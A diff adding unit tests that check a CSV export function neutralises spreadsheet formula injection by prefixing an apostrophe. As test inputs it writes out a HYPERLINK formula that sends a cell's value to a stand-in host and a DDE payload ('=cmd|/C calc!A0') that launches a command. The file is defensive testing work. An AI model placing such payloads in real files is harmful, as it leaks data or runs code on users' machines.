@@ -133,3 +133,34 @@ describe('buildCsvLog', () => {
     expect(rows[1].slice(5, 10)).toEqual([status, '', gps, metres, 'https://maps.google.com/?q=3.100000,101.500000']);
   });
 });
+
+describe('buildCsvLog cells a spreadsheet could run', () => {
+  const rows = (bytes: Uint8Array) => parse(new TextDecoder().decode(bytes.slice(3))) as string[][];
+
+  it('puts an apostrophe before a location that reads as a formula', () => {
+    const link = '=HYPERLINK("https://x.example/?d="&B2,"Gate")';
+    const [, row] = rows(buildCsvLog([], [incident(feb(2), { location: link, description: '' })], []));
+    expect(row[3]).toBe(`'${link}`);
+  });
+
+  it.each(['=cmd|/C calc!A0', '+1+1', '-2+3', '@SUM(A1)', '\tx', '\rx'])('text starting like %j is kept as text in every typed column', (typed) => {
+    const [, checkInRow, rejectedRow, incidentRow] = rows(
+      buildCsvLog(
+        [checkIn(feb(1, 8), { checkpoint_name: typed, guard_name: typed, distance_m: -3, lat: -3.5, lng: -60.25 })],
+        [incident(feb(1, 10), { location: typed, guard_name: typed, description: typed })],
+        [rejected(feb(1, 9), { checkpoint_name: typed, guard_name: typed })],
+      ),
+    );
+    for (const row of [checkInRow, rejectedRow]) expect(row.slice(3, 5)).toEqual([`'${typed}`, `'${typed}`]);
+    expect([incidentRow[3], incidentRow[4], incidentRow[10]]).toEqual([`'${typed}`, `'${typed}`, `'${typed}`]);
+    // Numbers, dates and map links are the app's own and stay as they are.
+    expect(checkInRow.slice(1, 3)).toEqual(['2025-02-01', '08:00:00']);
+    expect(checkInRow[8]).toBe('-3');
+    expect(checkInRow[9]).toBe('https://maps.google.com/?q=-3.500000,-60.250000');
+  });
+
+  it('leaves ordinary text and inner formula characters alone', () => {
+    const [, row] = rows(buildCsvLog([checkIn(feb(1), { checkpoint_name: 'Gate = north - 2', guard_name: "O'Neil" })], [], []));
+    expect(row.slice(3, 5)).toEqual(['Gate = north - 2', "O'Neil"]);
+  });
+});
